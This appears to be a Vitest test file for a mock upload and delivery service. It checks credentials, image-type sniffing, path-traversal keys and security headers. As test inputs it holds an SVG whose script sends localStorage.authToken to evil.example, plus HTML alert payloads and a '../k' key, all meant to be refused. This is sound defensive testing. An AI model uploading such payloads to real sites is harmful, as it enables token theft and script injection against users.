// @vitest-environment node
import { beforeEach, describe, expect, it } from 'vitest'
import { createHash } from 'node:crypto'
import { createStandIn, type StandIn } from './app'
import { CONTENT_SECURITY_POLICY } from './routes/cdn'
import { CREDENTIAL_LIFETIME_MS, issueUploadCredential, isValidUploadCredential } from './routes/upload'
import { call } from './test-support'

const CREDENTIAL = '/hosts/file/app/credential/token'
const UPLOAD = '/hosts/upload/'
const CDN = '/hosts/cdn/'
// the eight-byte signature of a PNG, then something that stands for its chunks
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3, 250, 251, 252])
const bytes = (...parts: Array<string | number[]>): Uint8Array<ArrayBuffer> =>
  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...new TextEncoder().encode(p)] : p)))
const SCRIPTED_SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + localStorage.authToken)</script></svg>'
const SIGNED_IN = 'tk-consumer'

let standIn: StandIn
beforeEach(() => {
  standIn = createStandIn({ mode: 'test' })
})
const app = () => standIn.app
const control = (name: string, body?: unknown) => call(app(), 'POST', '/__standin/' + name, { body })

async function credential(): Promise<string> {
  const res = await call(app(), 'GET', CREDENTIAL, { token: SIGNED_IN })
  expect(res.status).toBe(200)
  return res.body.data.token
}

/**
 * Leaving the file argument out attaches the PNG; only an explicit null builds a form without a
 * file, since undefined would bring the default back.
 */
function form(fields: Record<string, string>, file: Blob | null = new Blob([PNG], { type: 'image/png' })): FormData {
  const f = new FormData()
  for (const [k, v] of Object.entries(fields)) f.append(k, v)
  if (file) f.append('file', file, 'picture.png')
  return f
}

/**
 * Does not go through the shared call helper, which would turn the body into JSON text. With
 * FormData the request sets its own multipart content type and boundary. Refusals must be JSON
 * too, or res.json() throws.
 */
async function upload(body: FormData | string, path = UPLOAD) {
  const res = await app().request(path, { method: 'POST', body })
  return { status: res.status, body: (await res.json()) as Record<string, unknown> }
}

describe('the credential service', () => {
  it('answers a fresh credential in the envelope every time, to a signed-in person', async () => {
    const res = await call(app(), 'GET', CREDENTIAL, { token: 'tk-sale' })
    expect(res.body).toMatchObject({ errcode: 0, errmsg: 'ok', data: { token: expect.any(String) } })
    const tokens = new Set([res.body.data.token, await credential(), await credential()])
    expect(tokens.size).toBe(3)
    for (const t of tokens) expect(t).not.toBe('')
  })

  it.each([
    ['no token', undefined],
    ['an empty token', ''],
    ['a token nobody issued', 'tk-made-up'],
  ])('refuses %s with the expired-login answer', async (_name, token) => {
    const res = await call(app(), 'GET', CREDENTIAL, { token })
    expect([res.status, res.body.code]).toEqual([500, 40003])
    expect(JSON.stringify(res.body)).not.toContain('standin:')
  })

  it('answers no token while the switch is on, and one again once it is off or the stand-in is reset', async () => {
    expect((await control('upload-switch', { noToken: true })).status).toBe(200)
    expect((await call(app(), 'GET', CREDENTIAL, { token: SIGNED_IN })).body).toEqual({ errcode: 0, errmsg: 'ok', data: {} })
    await control('upload-switch', { noToken: false })
    expect(await credential()).not.toBe('')

    await control('upload-switch', { noToken: true })
    await control('reset')
    expect(await credential()).not.toBe('')
  })

  it('turning the switch off leaves a fault a test injected on the same operation', async () => {
    await control('fault', { host: 'file', path: 'credential/token', status: 503 })
    await control('upload-switch', { noToken: true })
    await control('upload-switch', { noToken: false })
    expect((await call(app(), 'GET', CREDENTIAL, { token: SIGNED_IN })).status).toBe(503)
  })

  // Only real booleans count, so a truthy text or a 1 is refused, and the error names the field.
  // Each body sits in its own array because it.each spreads a row into arguments.
  it.each([[{}], [{ noToken: 'yes' }], [{ noToken: 1 }]])('the switch refuses %j', async (body) => {
    const res = await control('upload-switch', body)
    expect(res.status).toBe(400)
    expect(res.body.error).toContain('noToken')
  })
})

describe('credentials', () => {
  // Each row holds a change made to a fresh credential, the milliseconds that pass before the
  // check, and the verdict. The deadline itself is already too late: checked exactly
  // CREDENTIAL_LIFETIME_MS after issue, an unchanged credential is refused.
  it.each([
    ['an issued one', (t: string) => t, 0, true],
    ['an issued one after its deadline', (t: string) => t, CREDENTIAL_LIFETIME_MS, false],
    ['one with a changed signature', (t: string) => t.replace(/:(.)/, (_m, c: string) => ':' + (c === 'A' ? 'B' : 'A')), 0, false],
    ['one with a changed policy', (t: string) => t.slice(0, -2) + (t.endsWith('A') ? 'B' : 'A') + t.slice(-1), 0, false],
    ['a made-up one', () => 'standin:abc:def', 0, false],
    ['an empty one', () => '', 0, false],
  ])('%s → accepted: %s', (_name, change, later, valid) => {
    // Issue and check both take the time as an argument, so expiry is tested without waiting.
    const now = Date.now()
    expect(isValidUploadCredential(change(issueUploadCredential(now)), now + later)).toBe(valid)
  })
})

describe('the form upload', () => {
  it('stores the file under its key with its type; the delivery host serves the same bytes', async () => {
    const token = await credential()
    const res = await upload(form({ token, 'x:token': '', key: 'Ab3kEy' }))
    expect(res.status).toBe(200)
    // The hash is the SHA-1 of the file's bytes in URL-safe Base64, computed here independently of
    // the app.
    expect(res.body).toEqual({ key: 'Ab3kEy', hash: createHash('sha1').update(PNG).digest('base64url') })

    const served = await app().request(CDN + 'Ab3kEy')
    expect(served.status).toBe(200)
    expect(served.headers.get('content-type')).toBe('image/png')
    // Compared as bytes: the PNG holds values such as 0x89 and 250 that do not survive being
    // decoded as UTF-8 text.
    expect(new Uint8Array(await served.arrayBuffer())).toEqual(PNG)
  })

  it.each([
    ['the base with its slash', UPLOAD],
    ['the base itself', '/hosts/upload'],
    ['a path below it', UPLOAD + 'bucket'],
  ])('is taken at %s', async (_name, path) => {
    const res = await upload(form({ token: await credential(), key: 'k-' + path.length }), path)
    expect(res.status).toBe(200)
  })

  it('one credential serves several uploads while it lasts', async () => {
    const token = await credential()
    // The three uploads run at once on one token, so a credential must not be used up by its first
    // upload.
    const answers = await Promise.all(['k1', 'k2', 'k3'].map((key) => upload(form({ token, key }))))
    expect(answers.map((a) => a.status)).toEqual([200, 200, 200])
    expect(['k1', 'k2', 'k3'].every((k) => standIn.store.objects.has(k))).toBe(true)
  })

  // Every row is handed a valid token, and those that use it are wrong in one other point only.
  // Credential faults answer 403, faults of the form 400.
  it.each<[string, (token: string) => FormData | string, number]>([
    ['no credential', () => form({ key: 'k' }), 403],
    ['a credential it never issued', () => form({ token: 'standin:forged:e30', key: 'k' }), 403],
    ['no key', (token) => form({ token }), 400],
    ['a key leaving the store', (token) => form({ token, key: '../k' }), 400],
    ['no file', (token) => form({ token, key: 'k' }, null), 400],
    ['a body that is not a form', () => JSON.stringify({ key: 'k' }), 400],
  ])('refuses %s with an error and stores nothing', async (_name, body, status) => {
    const before = standIn.store.objects.size
    const res = await upload(body(await credential()))
    expect(res.status).toBe(status)
    expect(res.body.error).toEqual(expect.any(String))
    expect(standIn.store.objects.size).toBe(before)
  })

  it('does not overwrite an object that is already stored', async () => {
    const token = await credential()
    // Takes the first seeded key, so this case needs a store that starts with at least one object.
    const [existing] = standIn.store.objects.keys()
    const before = standIn.store.objects.get(existing)
    const res = await upload(form({ token, key: existing }))
    expect(res.status).toBe(409)
    // toBe compares identity: even an equal copy put in its place would fail.
    expect(standIn.store.objects.get(existing)).toBe(before)
  })

  it('answers an injected fault instead of storing, and the journal names the host', async () => {
    await control('fault', { host: 'upload', path: '*', status: 500 })
    const res = await upload(form({ token: await credential(), key: 'faulty' }))
    expect(res.status).toBe(500)
    expect(standIn.store.objects.has('faulty')).toBe(false)
    // The credential request went to the file host, so exactly one entry belongs to upload. It
    // also shows that a request answered by a fault is journalled.
    expect(standIn.journal.list({ host: 'upload' })).toHaveLength(1)
  })

  it.each<[string, Uint8Array<ArrayBuffer>, string, string]>([
    ['a JPEG', bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF'), 'application/octet-stream', 'image/jpeg'],
    ['a PNG sent as a JPEG', PNG, 'image/jpeg', 'image/png'],
    ['a GIF of 1987', bytes('GIF87a', [1, 0, 1, 0]), '', 'image/gif'],
    ['a GIF of 1989', bytes('GIF89a', [1, 0, 1, 0]), 'image/gif', 'image/gif'],
    ['a WebP', bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8 '), 'text/html', 'image/webp'],
  ])('takes %s and serves it as the picture its bytes are', async (_name, content, declared, served) => {
    const res = await upload(form({ token: await credential(), key: 'pic' }, new Blob([content], { type: declared })))
    expect(res.status).toBe(200)
    const answer = await app().request(CDN + 'pic')
    expect([answer.headers.get('content-type'), new Uint8Array(await answer.arrayBuffer())]).toEqual([served, content])
  })

  it.each<[string, Uint8Array<ArrayBuffer>, string]>([
    ['an HTML page sent as a PNG', bytes('<!doctype html><script>alert(document.domain)</script>'), 'image/png'],
    ['an HTML page as itself', bytes('<html><script>alert(1)</script></html>'), 'text/html'],
    ['an SVG with a script', bytes(SCRIPTED_SVG), 'image/svg+xml'],
    ['an SVG behind a PNG-like start', bytes([0x89, 0x50, 0x4e, 0x47], SCRIPTED_SVG), 'image/png'],
    ['a WebP header without its mark', bytes('RIFF', [26, 0, 0, 0], 'WAVEfmt '), 'image/webp'],
    ['an empty file', new Uint8Array(), 'image/jpeg'],
  ])('refuses %s as no picture it takes, and stores nothing', async (_name, content, declared) => {
    const before = standIn.store.objects.size
    const res = await upload(form({ token: await credential(), key: 'planted.png' }, new Blob([content], { type: declared })))
    expect(res.status).toBe(415)
    expect(res.body.error).toMatch(/JPEG, PNG, WebP or GIF/)
    expect(standIn.store.objects.size).toBe(before)
    expect((await app().request(CDN + 'planted.png')).status).toBe(404)
  })

  it('uploaded objects go with a reset', async () => {
    await upload(form({ token: await credential(), key: 'gone' }))
    await control('reset')
    // A reset puts a new objects map on the same store. A delivery route that kept hold of the old
    // map would still find the file.
    expect((await app().request(CDN + 'gone')).status).toBe(404)
  })
})

describe('the delivery host', () => {
  it.each([
    ['a seeded drawing', 'object/lumora/static/avatar-vip.svg', 'image/svg+xml'],
    ['a thumbnail of it', 'object/lumora/static/avatar-vip.svg?imageMogr2/thumbnail/120x120>', 'image/svg+xml'],
    ['a watermarked picture', 'object/lumora/static/avatar-vip.svg?watermark/2/text/6Z2S56a-/gravity/south', 'image/svg+xml'],
    ['the promotional video', 'object/lumora/video/index-popup-ad.webm', 'video/webm'],
    ['an object it does not hold', 'object/none.html', 'application/json; charset=UTF-8'],
  ])('serves %s with its type, unsniffed, under a policy that runs no script', async (_name, path, type) => {
    const res = await app().request(CDN + path)
    expect([res.headers.get('content-type'), res.headers.get('x-content-type-options')]).toEqual([type, 'nosniff'])
    const policy = res.headers.get('content-security-policy') ?? ''
    expect(policy).toBe(CONTENT_SECURITY_POLICY)
    expect(policy).toMatch(/default-src 'none'/)
    expect(policy).toMatch(/(^|; )sandbox($|;)/)
    expect(policy).not.toMatch(/script-src|unsafe-eval/)
  })

  it('serves an uploaded picture the same way', async () => {
    await upload(form({ token: await credential(), key: 'mine' }))
    const res = await app().request(CDN + 'mine')
    expect([res.headers.get('content-type'), res.headers.get('x-content-type-options')]).toEqual(['image/png', 'nosniff'])
    expect(res.headers.get('content-security-policy')).toBe(CONTENT_SECURITY_POLICY)
  })
})
